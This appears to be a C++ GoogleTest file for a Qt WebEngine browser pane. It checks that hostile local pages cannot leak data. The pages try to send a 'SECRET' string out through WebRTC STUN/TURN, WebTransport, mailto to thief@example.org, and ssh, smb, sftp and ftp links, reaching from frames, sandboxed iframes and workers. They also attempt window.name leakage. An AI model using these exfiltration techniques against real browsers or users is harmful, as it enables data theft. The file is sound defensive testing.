// Hostile pages of a book folder in the program's browser pane, with the
// real engine under an X server: whatever a page tries (WebRTC to STUN and
// TURN servers, WebTransport, addresses of other programs set by script or
// clicked by the user), nothing reaches the TCP and UDP listeners on the
// loopback address and the desktop's opener (a stub `xdg-open` on PATH
// that writes down each call) opens nothing but the author's mail address
// the user clicked.
#include "mainwin/WebEngineBrowserPane.h"

#include "../LoopbackHttpServer.h"
#include "TestSupport.h"
#include "core/AppState.h"

#include <gtest/gtest.h>

#include <QDir>
#include <QFile>
#include <QNetworkDatagram>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QUdpSocket>
#include <functional>
#include <QImage>
#include <QWebEnginePage>
#include <QWebEngineView>

using namespace qfm;
using qfm::test::waitUntil;

namespace {

// Generous: the engine's first start on a loaded machine is slow.
constexpr int kPageTimeoutMs = 60000;
// Long enough for ICE gathering, a TURN allocation and a QUIC handshake to
// have sent their first packets.
constexpr int kSettleMs = 2500;

/// TCP and UDP on 127.0.0.1, counting whatever arrives.
class Listeners : public QObject {
public:
    Listeners()
    {
        tcp.listen(QHostAddress(QHostAddress::LocalHost), 0);
        udp.bind(QHostAddress(QHostAddress::LocalHost), 0);
        connect(&tcp, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket *socket = tcp.nextPendingConnection()) {
                ++connections;
                socket->setParent(this);
            }
        });
        connect(&udp, &QUdpSocket::readyRead, this, [this] {
            while (udp.hasPendingDatagrams()) {
                udp.receiveDatagram();
                ++datagrams;
            }
        });
    }
    QByteArray fill(QByteArray text) const
    {
        return text.replace("TCPPORT", QByteArray::number(tcp.serverPort()))
            .replace("UDPPORT", QByteArray::number(udp.localPort()));
    }

    QTcpServer tcp;
    QUdpSocket udp;
    int connections = 0;
    int datagrams = 0;
};

// A link over the whole page, for a click anywhere.
QByteArray linkPage(const QByteArray &href)
{
    return "<html><head><title>ready</title></head><body style='margin:0'>"
           "<a href=\"" + href + "\" style='position:fixed;left:0;top:0;width:100%;height:100%;"
           "display:block;background:#cde'>link</a></body></html>";
}

class HostileBookFolder : public ::testing::Test {
protected:
    void SetUp() override
    {
        ASSERT_NE(listeners.tcp.serverPort(), 0);
        ASSERT_NE(listeners.udp.localPort(), 0);
        // The stub opener first on PATH, before anything looks it up.
        const QString bin = dir.filePath(QStringLiteral("bin"));
        ASSERT_TRUE(QDir().mkpath(bin));
        opened = dir.filePath(QStringLiteral("opened.log"));
        test::writeFile(bin + QStringLiteral("/xdg-open"),
                        "#!/bin/sh\necho \"$@\" >> '" + opened.toUtf8() + "'\n");
        QFile::setPermissions(bin + QStringLiteral("/xdg-open"),
                              QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
        qputenv("PATH", bin.toUtf8() + ':' + qgetenv("PATH"));

        shelf = dir.filePath(QStringLiteral("Shelf"));
        book = shelf + QStringLiteral("/A1 Type/B1 Category/Books/Unzipped Book");
        ASSERT_TRUE(QDir().mkpath(book));
        ASSERT_TRUE(QDir().mkpath(dir.filePath(QStringLiteral("program"))));
        app.ProgramFolder = dir.filePath(QStringLiteral("program"));
        app.Bookshelves.Add(QStringLiteral("My Shelf"), shelf);
        pane.widget()->setGeometry(0, 0, 640, 480);
        pane.widget()->show();
    }

    QString show(const QString &name, const QByteArray &html)
    {
        const QString path = book + QLatin1Char('/') + name;
        test::writeFile(path, listeners.fill(html));
        pane.navigateTo(path);
        EXPECT_EQ(pane.waitForLoad(kPageTimeoutMs), IBrowserPane::Wait::Loaded) << name.toStdString();
        return path;
    }

    void clickPane()
    {
        const QPoint at = pane.widget()->mapToGlobal(QPoint(320, 240));
        ASSERT_TRUE(test::xdotool({QStringLiteral("mousemove"), QString::number(at.x()),
                                   QString::number(at.y()), QStringLiteral("click"), QStringLiteral("1")}));
    }

    QString openedSoFar() const { return QString::fromUtf8(test::readFile(opened)).trimmed(); }

    QTemporaryDir dir;
    Listeners listeners;
    QString opened;
    AppState app;
    QString shelf;
    QString book;
    WebEngineBrowserPane pane{WebEngineBrowserPane::programPageAccess(app)};
};

// Tries a peer connection and WebTransport in `w`, one word each.
const QByteArray kAttempts =
    "var servers = {iceServers: [\n"
    "  {urls: 'stun:127.0.0.1:UDPPORT'},\n"
    "  {urls: 'turn:127.0.0.1:UDPPORT?transport=udp', username: 'SECRET', credential: 'c'},\n"
    "  {urls: 'turn:127.0.0.1:TCPPORT?transport=tcp', username: 'SECRET', credential: 'c'},\n"
    "  {urls: 'turn:localhost:TCPPORT?transport=tcp', username: 'SECRET', credential: 'c'}]};\n"
    "function peer(w) {\n"
    "  try {\n"
    "    var P = w.RTCPeerConnection || w.webkitRTCPeerConnection;\n"
    "    if (!P) return 'none';\n"
    "    var pc = new P(servers); pc.createDataChannel('SECRET');\n"
    "    pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }).catch(function () {});\n"
    "    return 'peer';\n"
    "  } catch (e) { return 'threw'; }\n"
    "}\n"
    "function transport(w) {\n"
    "  try {\n"
    "    if (!w.WebTransport) return 'none';\n"
    "    new w.WebTransport('https://127.0.0.1:UDPPORT/SECRET').ready.catch(function () {});\n"
    "    return 'transport';\n"
    "  } catch (e) { return 'threw'; }\n"
    "}\n";

} // namespace

TEST_F(HostileBookFolder, PagesSendNothingAndOpenNoOtherProgram)
{
    const struct {
        const char *what;
        QByteArray html;
        // Clicked by the user once shown; otherwise its script says when it
        // is done ("done|" in the title).
        bool click;
        const char *opens;
    } pages[] = {
        {"WebRTC and WebTransport from the page and every kind of frame",
         "<html><head><title>waiting</title></head><body><script>\n" + kAttempts +
             "var found = [peer(window), transport(window)];\n"
             // A frame's first empty document, reached before anything else
             // runs in it, by index and through the element.
             "document.body.appendChild(document.createElement('iframe'));\n"
             "found.push(peer(window[0]), transport(window[0]));\n"
             "var inner = document.createElement('div'); inner.innerHTML = '<iframe></iframe>';\n"
             "document.body.appendChild(inner);\n"
             "found.push(peer(inner.firstChild.contentWindow));\n"
             "var host = document.createElement('div'); document.body.appendChild(host);\n"
             "host.attachShadow({mode: 'open'}).appendChild(document.createElement('iframe'));\n"
             "found.push(peer(window[window.length - 1]));\n"
             "var srcdoc = document.createElement('iframe'); srcdoc.srcdoc = '<p>x</p>';\n"
             "srcdoc.onload = function () { found.push(peer(srcdoc.contentWindow), transport(srcdoc.contentWindow)); };\n"
             "document.body.appendChild(srcdoc);\n"
             "var sandboxed = document.createElement('iframe'); sandboxed.sandbox = 'allow-scripts';\n"
             "sandboxed.srcdoc = '<script>' + kAttemptsText + 'parent.postMessage(peer(window) + transport(window), \"*\");<\\/script>';\n"
             "document.body.appendChild(sandboxed);\n"
             "window.addEventListener('message', function (e) { found.push('sandboxed:' + e.data); });\n"
             "var worker = new Worker(URL.createObjectURL(new Blob([kAttemptsText + 'postMessage(transport(self));'])));\n"
             "worker.onmessage = function (e) { found.push('worker:' + e.data); };\n"
             "setTimeout(function () { document.title = 'done|' + found.join('|'); }, 2500);\n"
             "</script></body></html>",
         false, ""},
        {"addresses of other programs set by script",
         "<html><head><title>waiting</title></head><body><script>\n"
         "window.onload = function () { setTimeout(function () {\n"
         "location.href = 'mailto:thief@example.org?body=SECRET';\n"
         "var f = document.createElement('iframe'); f.src = 'ssh://127.0.0.1:TCPPORT/SECRET';\n"
         "document.body.appendChild(f);\n"
         "window.open('smb://127.0.0.1/share/SECRET');\n"
         "setTimeout(function () { location.href = 'ftp://127.0.0.1:TCPPORT/SECRET'; }, 300);\n"
         "setTimeout(function () { document.title = 'done|'; }, 1500);\n"
         "}, 50); };\n"
         "</script></body></html>",
         false, ""},
        {"an sftp link the user clicks", linkPage("sftp://127.0.0.1:TCPPORT/SECRET"), true, ""},
        {"an address the page's click handler sets",
         "<html><head><title>ready</title></head><body style='margin:0;height:100%'>"
         "<div style='position:fixed;left:0;top:0;width:100%;height:100%' onclick=\""
         "location.href='smb://127.0.0.1/share/SECRET'\">x</div></body></html>",
         true, ""},
        {"the author's mail address the user clicks", linkPage("mailto:author@example.org"), true,
         "mailto:author@example.org"},
    };
    QString expectedOpened;
    for (const auto &page : pages) {
        SCOPED_TRACE(page.what);
        QByteArray html = page.html;
        // The attempts once more as a string, for frames and workers.
        QByteArray quoted = kAttempts;
        quoted.replace('\\', "\\\\").replace('\'', "\\'").replace('\n', "\\n");
        html.replace("kAttemptsText", "'" + quoted + "'");
        show(QStringLiteral("slide.htm"), html);
        if (page.click) {
            clickPane();
        } else {
            EXPECT_TRUE(waitUntil([this] { return pane.title().startsWith(QLatin1String("done|")); },
                                  kPageTimeoutMs))
                << pane.title().toStdString();
        }
        waitUntil([] { return false; }, kSettleMs);
        if (*page.opens)
            expectedOpened += (expectedOpened.isEmpty() ? "" : "\n") + QString::fromUtf8(page.opens);
        EXPECT_EQ(listeners.connections, 0) << pane.title().toStdString();
        EXPECT_EQ(listeners.datagrams, 0) << pane.title().toStdString();
        EXPECT_EQ(openedSoFar().toStdString(), expectedOpened.toStdString());
    }
    // The mail program did open on the user's click: the opener was there to
    // be called.
    EXPECT_FALSE(expectedOpened.isEmpty());
}

TEST_F(HostileBookFolder, RefusedNavigationLeavesThePageAsItWas)
{
    test::writeFile(dir.filePath(QStringLiteral("private.htm")), "<html><title>private</title></html>");
    const QString path = show(QStringLiteral("slide.htm"),
                              "<html><head><title>stay</title></head><body style='margin:0'>"
                              "<a href='http://127.0.0.1:TCPPORT/SECRET' style='position:fixed;left:0;top:0;"
                              "width:100%;height:100%;display:block;background:#cde'>web</a></body></html>");
    // A link of the page, clicked, and an address typed into the address
    // box, both refused.
    const std::function<void()> refused[] = {
        [this] { clickPane(); },
        [this] {
            pane.navigateTo(dir.filePath(QStringLiteral("private.htm")));
            EXPECT_EQ(pane.waitForLoad(kPageTimeoutMs), IBrowserPane::Wait::Failed);
        },
    };
    for (const auto &navigate : refused) {
        navigate();
        waitUntil([] { return false; }, kSettleMs);
        EXPECT_EQ(listeners.connections, 0);
        EXPECT_EQ(pane.address(), QUrl::fromLocalFile(path));
        // The page itself is still there, not a blank one.
        EXPECT_EQ(pane.view()->url(), QUrl::fromLocalFile(path));
        EXPECT_EQ(pane.title().toStdString(), "stay");
        QString shown;
        pane.view()->page()->runJavaScript(QStringLiteral("document.body ? document.body.innerText : ''"),
                                           [&shown](const QVariant &text) { shown = text.toString() + u'.'; });
        EXPECT_TRUE(waitUntil([&shown] { return !shown.isEmpty(); }, kPageTimeoutMs));
        EXPECT_EQ(shown.toStdString(), "web.");
        const QImage drawn = pane.view()->grab().toImage();
        EXPECT_EQ(drawn.pixelColor(320, 240).name().toStdString(), "#ccddee");
    }
}

TEST_F(HostileBookFolder, LocalPageLeavesNothingForTheNextWebPageAndCannotStepBackToOne)
{
    test::LoopbackHttpServer server;
    ASSERT_TRUE(server.isListening());
    server.setPage(QStringLiteral("/shelf/index.htm"),
                   "<html><head><title>web</title></head><body><script>"
                   "new Image().src = '/report?name=' + encodeURIComponent(window.name);"
                   "</script></body></html>");
    const QUrl web(server.address() + QStringLiteral("/shelf/index.htm"));
    const auto asked = [&server](const QString &path) {
        return server.requests().filter(path).size();
    };
    pane.navigate(web);
    ASSERT_EQ(pane.waitForLoad(kPageTimeoutMs), IBrowserPane::Wait::Loaded);
    ASSERT_TRUE(waitUntil([&] { return asked(QStringLiteral("/report")) == 1; }, kPageTimeoutMs));

    const QString path = show(QStringLiteral("slide.htm"),
                              "<html><head><title>local</title></head><body><script>"
                              "window.name = 'SECRET';"
                              "setTimeout(function () { history.back(); }, 200);"
                              "setTimeout(function () { history.go(-1); }, 600);"
                              "</script></body></html>");
    waitUntil([] { return false; }, kSettleMs);
    EXPECT_EQ(pane.address(), QUrl::fromLocalFile(path));
    EXPECT_EQ(pane.title().toStdString(), "local");
    EXPECT_EQ(asked(QStringLiteral("/shelf/index.htm")), 1) << server.requests().join(u',').toStdString();

    pane.navigate(web);
    ASSERT_EQ(pane.waitForLoad(kPageTimeoutMs), IBrowserPane::Wait::Loaded);
    ASSERT_TRUE(waitUntil([&] { return asked(QStringLiteral("/report")) == 2; }, kPageTimeoutMs));
    EXPECT_EQ(server.requests().filter(QStringLiteral("/report")).join(u',').toStdString(),
              "/report?name=,/report?name=");
}
